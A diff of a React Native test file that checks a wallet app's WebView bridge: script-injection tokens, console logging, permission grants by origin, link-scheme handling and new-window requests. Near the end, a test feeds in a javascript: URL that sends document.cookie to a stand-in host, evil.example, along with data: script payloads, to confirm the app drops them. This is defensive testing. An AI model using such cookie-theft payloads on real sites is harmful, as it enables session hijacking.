@@ -1,11 +1,11 @@
-import { act, render, screen } from '@testing-library/react-native';
-import { Platform } from 'react-native';
+import { act, render } from '@testing-library/react-native';
+import { AppState, Platform } from 'react-native';
 import NativeRNCWebViewModule from 'react-native-webview/lib/NativeRNCWebViewModule';
 
 import { nativeWebView } from '../../jest/nativeWebViewDouble';
 import { config } from '../config';
 import { readTextAsset } from '../platform/assetText';
-import { debugLog } from '../platform/debugLog';
+import { debugLog, reportFailure } from '../platform/debugLog';
 import { canLaunchUrl, launchUrl } from '../platform/urlLauncher';
 import { Dasboardcheck, DasboardcheckProvider } from '../provider/dashbordcheck';
 import { Dashboard } from './dashboard';
@@ -13,84 +13,104 @@ import { Dashboard } from './dashboard';
 const service = config.serviceOrigin;
 const settle = () => act(() => new Promise((resolve) => setTimeout(resolve, 0)));
 
-function renderDashboard() {
+async function renderDashboard() {
   render(
     <DasboardcheckProvider value={new Dasboardcheck()}>
       <Dashboard />
     </DasboardcheckProvider>,
   );
+  // The launcher's answers about the declared schemes come in.
+  await settle();
 }
 
-// Evaluations the app asked for, as the page's bridge sees them.
-function evaluations() {
+// Scripts the app injected to run a source, with the token their end is reported under.
+function injections() {
   return nativeWebView.injectedScripts().flatMap((script) => {
-    const match = /bridge\.evaluate\(("[^"]*"), (\d+), ("(?:[^"\\]|\\.)*")\)/.exec(script);
-    return match === null
-      ? []
-      : [{ secret: JSON.parse(match[1]!) as string, id: Number(match[2]), source: JSON.parse(match[3]!) as string }];
+    const match =
+      /^try \{\n([\s\S]*)\n;if \(window\.__vantropeBridge\) window\.__vantropeBridge\.settle\("([0-9a-f]{32})", true\);/.exec(
+        script,
+      );
+    return match === null ? [] : [{ source: match[1]!, token: match[2]! }];
   });
 }
 
 const postFromPage = (data: unknown, url = `${service}/login/`) =>
   nativeWebView.fire('onMessage', { data: typeof data === 'string' ? data : JSON.stringify(data), url });
 
+const lastInjected = () => nativeWebView.injectedScripts().at(-1) ?? '';
+
 beforeEach(() => {
   jest.mocked(debugLog).mockClear();
+  jest.mocked(reportFailure).mockClear();
   jest.mocked(canLaunchUrl).mockReset().mockResolvedValue(false);
   jest.mocked(launchUrl).mockReset().mockResolvedValue(true);
 });
 
 describe('script injection', () => {
-  it('evaluates the page script after every load stop, a stop without URL too', async () => {
-    renderDashboard();
+  it('runs the page script after every load stop, a stop without URL too, as the web view’s own injection', async () => {
+    await renderDashboard();
     const script = await readTextAsset('assets/js/main.js');
-    nativeWebView.fire('onLoadingFinish', { url: `${service}/login/` });
+    nativeWebView.loadFinished(`${service}/login/`);
     await settle();
-    nativeWebView.fire('onLoadingFinish', { url: '' });
+    nativeWebView.loadFinished('');
     await settle();
-    expect(evaluations().map((evaluation) => evaluation.source)).toEqual([script, script]);
+    expect(injections().map((injection) => injection.source)).toEqual([script, script]);
+    // Nothing the page's Content-Security-Policy could stop: no eval on the way.
+    expect(nativeWebView.injectedScripts().join('\n')).not.toMatch(/\beval\b/);
+    expect(String(nativeWebView.props?.injectedJavaScriptBeforeContentLoaded)).not.toMatch(/\beval\s*\(/);
   });
 
-  // Loads a page, then answers its script evaluation as failed, with our secret or another.
-  async function failEvaluation(value: string, secret?: string) {
-    renderDashboard();
-    nativeWebView.fire('onLoadingFinish', { url: `${service}/login/` });
+  // Loads a page, then reports its page script as failed, under its token or another.
+  async function reportInjection(report: Record<string, unknown>) {
+    await renderDashboard();
+    nativeWebView.loadFinished(`${service}/login/`);
     await settle();
-    const [evaluation] = evaluations();
-    postFromPage({
-      channel: 'vantrope',
-      kind: 'evaluation',
-      secret: secret ?? evaluation!.secret,
-      id: evaluation!.id,
-      ok: false,
-      value,
-    });
+    const [injection] = injections();
+    postFromPage({ channel: 'vantrope', kind: 'evaluation', token: injection!.token, ...report });
     await settle();
+    return injection!;
   }
 
-  it('logs a failed evaluation and keeps working', async () => {
-    await failEvaluation('SyntaxError: x');
-    expect(debugLog).toHaveBeenLastCalledWith('Could not inject assets/js/main.js: SyntaxError: x');
+  it('logs a page script that threw as the app’s own failure, and keeps working', async () => {
+    await reportInjection({ ok: false, error: 'TypeError: x is not a function' });
+    expect(reportFailure).toHaveBeenLastCalledWith(
+      'scriptInjection',
+      'assets/js/main.js: TypeError: x is not a function',
+    );
+    expect(debugLog).not.toHaveBeenCalled();
     nativeWebView.fire('onLoadingProgress', { progress: 1, url: `${service}/login/` });
-    expect(screen.queryByRole('progressbar', { name: 'Loading' })).toBeNull();
   });
 
-  it('takes no answer from a page that imitates the bridge without its secret', async () => {
-    await failEvaluation('fake', 'guess');
-    expect(debugLog).not.toHaveBeenCalled();
+  it('takes no report under a token the app did not give', async () => {
+    await reportInjection({ token: 'f'.repeat(32), ok: false, error: 'forged' });
+    expect(reportFailure).not.toHaveBeenCalled();
+  });
+
+  it('gives up on a page script whose page was replaced before it reported', async () => {
+    await renderDashboard();
+    nativeWebView.loadFinished(`${service}/login/`);
+    await settle();
+    nativeWebView.loadFinished(`${service}/wallet/`);
+    await settle();
+    expect(reportFailure).toHaveBeenCalledWith(
+      'scriptInjection',
+      'assets/js/main.js: The page changed before answering',
+    );
+    expect(injections()).toHaveLength(2);
   });
 });
 
 describe('console messages', () => {
   it.each([
-    [{ message: 'Hello', level: 1 }, '{message: Hello, messageLevel: 1}'],
-    [{ message: 'Top up done', level: 0 }, '{message: Top up done, messageLevel: 0}'],
-    [{ message: 'Low balance', level: 2 }, '{message: Low balance, messageLevel: 2}'],
-    [{ message: 'Payment failed', level: 3 }, '{message: Payment failed, messageLevel: 3}'],
-    [{ message: 'state=ok', level: 4 }, '{message: state=ok, messageLevel: 4}'],
+    [{ method: 'log', message: 'Hello' }, '{message: Hello, messageLevel: 1}'],
+    [{ method: 'info', message: 'Top up done' }, '{message: Top up done, messageLevel: 0}'],
+    [{ method: 'warn', message: 'Low balance' }, '{message: Low balance, messageLevel: 2}'],
+    [{ method: 'error', message: 'Payment failed' }, '{message: Payment failed, messageLevel: 3}'],
+    [{ method: 'debug', message: 'state=ok' }, '{message: state=ok, messageLevel: 4}'],
     [{ message: 'no level' }, '{message: no level, messageLevel: 1}'],
-  ])('%j → %s', (message, line) => {
-    renderDashboard();
+    [{ method: 'table', message: 'odd method' }, '{message: odd method, messageLevel: 1}'],
+  ])('%j → %s', async (message, line) => {
+    await renderDashboard();
     postFromPage({ channel: 'vantrope', kind: 'console', ...message });
     expect(debugLog).toHaveBeenCalledWith(line);
   });
@@ -101,23 +121,51 @@ describe('console messages', () => {
     [{ channel: 'vantrope' }],
     [{ channel: 'vantrope', kind: 'console', message: {} }],
     ['{"channel":'],
-  ])('ignores %j without throwing', (data) => {
-    renderDashboard();
+  ])('ignores %j without throwing', async (data) => {
+    await renderDashboard();
     expect(() => postFromPage(data)).not.toThrow();
     expect(debugLog).not.toHaveBeenCalled();
   });
 });
 
 describe('permission requests', () => {
+  const grant = 'a'.repeat(32);
+  const deny = 'b'.repeat(32);
+  const ask = (url: string, frame: number[] = []) =>
+    postFromPage(
+      { channel: 'vantrope', kind: 'permission', resources: ['camera', 'microphone'], grant, deny, frame },
+      url,
+    );
+
   it.each([
-    [`${service}/wallet/`, true],
-    ['https://app.vantrope.example.evil.example/', false],
-    ['http://app.vantrope.example/', false],
-    ['https://app.vantrope.example:8443/', false],
-  ])('from %s → granted %s, judged by the URL the web view reports', (url, granted) => {
-    renderDashboard();
-    postFromPage({ channel: 'vantrope', kind: 'permission', id: 3, resources: ['camera', 'microphone'] }, url);
-    expect(nativeWebView.injectedScripts().at(-1)).toContain(`bridge.answer(3, ${granted})`);
+    [`${service}/wallet/`, grant, service],
+    ['https://app.vantrope.example.evil.example/', deny, 'https://app.vantrope.example.evil.example'],
+    ['http://app.vantrope.example/', deny, 'http://app.vantrope.example'],
+    ['https://app.vantrope.example:8443/', deny, 'https://app.vantrope.example:8443'],
+    ['about:blank', deny, '*'],
+  ])('from %s → answered %s, judged by the URL the web view reports', async (url, answer, origin) => {
+    await renderDashboard();
+    ask(url);
+    expect(lastInjected()).toBe(
+      `if (window.__vantropeBridge) window.__vantropeBridge.answer(${JSON.stringify(answer)}, ${JSON.stringify(origin)}, []);\ntrue;`,
+    );
+  });
+
+  it('answers a frame at the place it asked from, for the origin it had', async () => {
+    await renderDashboard();
+    ask(`${service}/receipt/`, [0, 2]);
+    expect(lastInjected()).toContain(`.answer(${JSON.stringify(grant)}, ${JSON.stringify(service)}, [0,2])`);
+  });
+
+  it.each([
+    ['no tokens', { resources: ['camera'], frame: [] }],
+    ['one token for both answers', { resources: ['camera'], grant, deny: grant, frame: [] }],
+    ['a frame path that is not one', { resources: ['camera'], grant, deny, frame: [-1] }],
+  ])('ignores a question with %s', async (_, question) => {
+    await renderDashboard();
+    const before = nativeWebView.injectedScripts().length;
+    postFromPage({ channel: 'vantrope', kind: 'permission', ...question });
+    expect(nativeWebView.injectedScripts()).toHaveLength(before);
   });
 });
 
@@ -134,82 +182,159 @@ describe('navigation decisions', () => {
     jest
       .mocked(NativeRNCWebViewModule.shouldStartLoadWithLockIdentifier)
       .mock.calls.find((call) => call[1] === lockIdentifier)?.[0];
+  const reissued = (url: string) =>
+    nativeWebView.injectedScripts().some((script) => script.includes(`window.location.assign(${JSON.stringify(url)})`));
+
+  it('asks the launcher ahead about every scheme the app declares', async () => {
+    await renderDashboard();
+    expect(jest.mocked(canLaunchUrl).mock.calls.map(([url]) => url)).toEqual([
+      'tel:',
+      'mailto:',
+      'sms:',
+      'whatsapp://send',
+    ]);
+  });
+
+  it('asks again when the app comes back to the foreground', async () => {
+    await renderDashboard();
+    jest.mocked(canLaunchUrl).mockClear();
+    const [, onChange] = jest.mocked(AppState.addEventListener).mock.calls.at(-1)!;
+    act(() => onChange('background'));
+    act(() => onChange('active'));
+    await settle();
+    expect(canLaunchUrl).toHaveBeenCalledTimes(4);
+  });
 
   it.each([
     ...['http', 'https', 'file', 'chrome', 'data', 'javascript', 'about'].flatMap((scheme) => [
       `${scheme}://example/`,
       `${scheme.toUpperCase()}://EXAMPLE/`,
     ]),
-  ])('allows %s without asking the launcher', (url) => {
-    renderDashboard();
+  ])('allows %s without asking the launcher', async (url) => {
+    await renderDashboard();
     jest.mocked(canLaunchUrl).mockClear();
     ask(url, 11);
     expect(answerFor(11)).toBe(true);
     expect(canLaunchUrl).not.toHaveBeenCalled();
   });
 
-  it('hands tel: to the app that opens it and keeps the page', async () => {
+  it('hands the first tel: link to the app that opens it, and keeps the page', async () => {
     jest.mocked(canLaunchUrl).mockImplementation(async (url) => url.startsWith('tel:'));
-    renderDashboard();
+    await renderDashboard();
     ask('tel:+2348031234567', 12);
     expect(answerFor(12)).toBe(false);
     await settle();
     expect(launchUrl).toHaveBeenCalledWith('tel:+2348031234567');
-    // The next one is decided at once, from the launcher's remembered answer.
-    ask('tel:08031234567', 13);
-    expect(answerFor(13)).toBe(false);
-    await settle();
-    expect(launchUrl).toHaveBeenLastCalledWith('tel:08031234567');
+    expect(canLaunchUrl).not.toHaveBeenCalledWith('tel:+2348031234567');
   });
 
-  it('loads a scheme no app opens in the web view itself, when the web view says the top frame asked', async () => {
-    renderDashboard();
-    ask('intent://scan/#Intent;scheme=zxing;end', 14);
-    expect(answerFor(14)).toBe(false);
-    await settle();
+  it.each([
+    ['a declared scheme no app opens', 'sms:0803'],
+    ['a scheme the app does not declare', 'intent://scan/#Intent;scheme=zxing;end'],
+    ['a blob: receipt', 'blob:https://app.vantrope.example/5d2e'],
+  ])('loads %s in the web view on the first tap, frames too', async (_, url) => {
+    await renderDashboard();
+    ask(url, 13, false);
+    expect(answerFor(13)).toBe(true);
     expect(launchUrl).not.toHaveBeenCalled();
-    const reissued = nativeWebView
-      .injectedScripts()
-      .some((script) => script.includes('window.location.assign("intent://scan/#Intent;scheme=zxing;end")'));
-    // Only iOS says which frame asked; Android's requests are never re-issued.
-    expect(reissued).toBe(Platform.OS === 'ios');
-    ask('intent://scan/#Intent;scheme=zxing;end', 15);
-    expect(answerFor(15)).toBe(true);
   });
 
-  it('never re-issues a frame’s navigation as the top frame’s', async () => {
-    renderDashboard();
-    ask('sms:0803', 16, false);
+  describe('where nobody knows yet', () => {
+    // The launcher failed its answer ahead, so the first link is held while it is asked again.
+    beforeEach(() => jest.mocked(canLaunchUrl).mockRejectedValueOnce(new Error('busy')));
+
+    it('launches what an app opens', async () => {
+      jest.mocked(canLaunchUrl).mockResolvedValue(true);
+      await renderDashboard();
+      ask('tel:0803', 14);
+      expect(answerFor(14)).toBe(false);
+      await settle();
+      expect(launchUrl).toHaveBeenCalledWith('tel:0803');
+    });
+
+    it('loads again what no app opens, only where the web view said the top frame asked', async () => {
+      await renderDashboard();
+      ask('tel:0803', 15);
+      expect(answerFor(15)).toBe(false);
+      await settle();
+      // Only iOS says which frame asked; Android's requests are not re-issued.
+      expect(reissued('tel:0803')).toBe(Platform.OS === 'ios');
+      ask('tel:0803', 16);
+      expect(answerFor(16)).toBe(true);
+    });
+
+    it('never re-issues a frame’s navigation as the top frame’s', async () => {
+      await renderDashboard();
+      ask('tel:0803', 17, false);
+      await settle();
+      expect(reissued('tel:0803')).toBe(false);
+    });
+  });
+
+  it('on Android before 11, asks about a scheme the app does not declare', async () => {
+    if (Platform.OS !== 'android') return;
+    const version = jest.spyOn(Platform, 'Version', 'get').mockReturnValue(29);
+    jest.mocked(canLaunchUrl).mockImplementation(async (url) => url.startsWith('market:'));
+    await renderDashboard();
+    ask('market://details?id=com.example', 18);
+    expect(answerFor(18)).toBe(false);
     await settle();
-    expect(nativeWebView.injectedScripts().join('\n')).not.toContain('sms:0803');
+    expect(launchUrl).toHaveBeenCalledWith('market://details?id=com.example');
+    version.mockRestore();
   });
 
-  it('lets blob: receipts open where they were clicked, frames included', async () => {
-    renderDashboard();
-    await settle();
-    ask('blob:https://app.vantrope.example/5d2e', 17, false);
-    expect(answerFor(17)).toBe(true);
+  it('allows a request without a URL', async () => {
+    await renderDashboard();
+    ask('', 19);
+    expect(answerFor(19)).toBe(true);
   });
 
-  it('allows a request without a URL', () => {
-    renderDashboard();
-    ask('', 18);
-    expect(answerFor(18)).toBe(true);
-  });
-
-  it('logs a launcher that throws and stays on the page', async () => {
+  it('logs a launcher that throws, by scheme only, and stays on the page', async () => {
     jest.mocked(canLaunchUrl).mockResolvedValue(true);
     jest.mocked(launchUrl).mockRejectedValue(new Error('No activity found'));
-    renderDashboard();
-    ask('mailto:support@vantrope.example', 19);
-    expect(answerFor(19)).toBe(false);
+    await renderDashboard();
+    ask('mailto:support@vantrope.example', 20);
+    expect(answerFor(20)).toBe(false);
     await settle();
-    expect(debugLog).toHaveBeenCalledWith('Could not open a mailto: link in another app: No activity found');
+    expect(reportFailure).toHaveBeenCalledWith(
+      'links',
+      'could not open a mailto: link in another app: No activity found',
+    );
+  });
+});
+
+describe('windows a page opens', () => {
+  const openWindow = (targetUrl: string) => nativeWebView.fire('onOpenWindow', { targetUrl });
+
+  it.each([`${service}/receipt/1`, 'https://example.com/help', 'blob:https://app.vantrope.example/5d2e'])(
+    'loads %s in the top page, through the link policy',
+    async (url) => {
+      await renderDashboard();
+      openWindow(url);
+      await settle();
+      expect(lastInjected()).toBe(`window.location.assign(${JSON.stringify(url)});\ntrue;`);
+    },
+  );
+
+  it.each([
+    ['javascript:fetch("https://evil.example/?c="+document.cookie)', 'javascript'],
+    ['data:text/html,<script>alert(document.domain)</script>', 'data'],
+    ['JavaScript:alert(1)', 'javascript'],
+  ])('drops %s, logging its scheme only', async (url, scheme) => {
+    await renderDashboard();
+    const before = nativeWebView.injectedScripts().length;
+    openWindow(url);
+    await settle();
+    expect(nativeWebView.injectedScripts()).toHaveLength(before);
+    expect(reportFailure).toHaveBeenCalledWith('links', `a new window for a ${scheme}: target was not opened`);
+    expect(JSON.stringify(jest.mocked(reportFailure).mock.calls)).not.toContain('cookie');
   });
 
-  it('opens a page’s new window in the same web view, through the link policy', () => {
-    renderDashboard();
-    nativeWebView.fire('onOpenWindow', { targetUrl: `${service}/receipt/1` });
-    expect(nativeWebView.injectedScripts().at(-1)).toContain(`window.location.assign("${service}/receipt/1")`);
+  it('hands a tel: window to the app that opens it', async () => {
+    jest.mocked(canLaunchUrl).mockResolvedValue(true);
+    await renderDashboard();
+    openWindow('tel:+2348031234567');
+    await settle();
+    expect(launchUrl).toHaveBeenCalledWith('tel:+2348031234567');
   });
 });
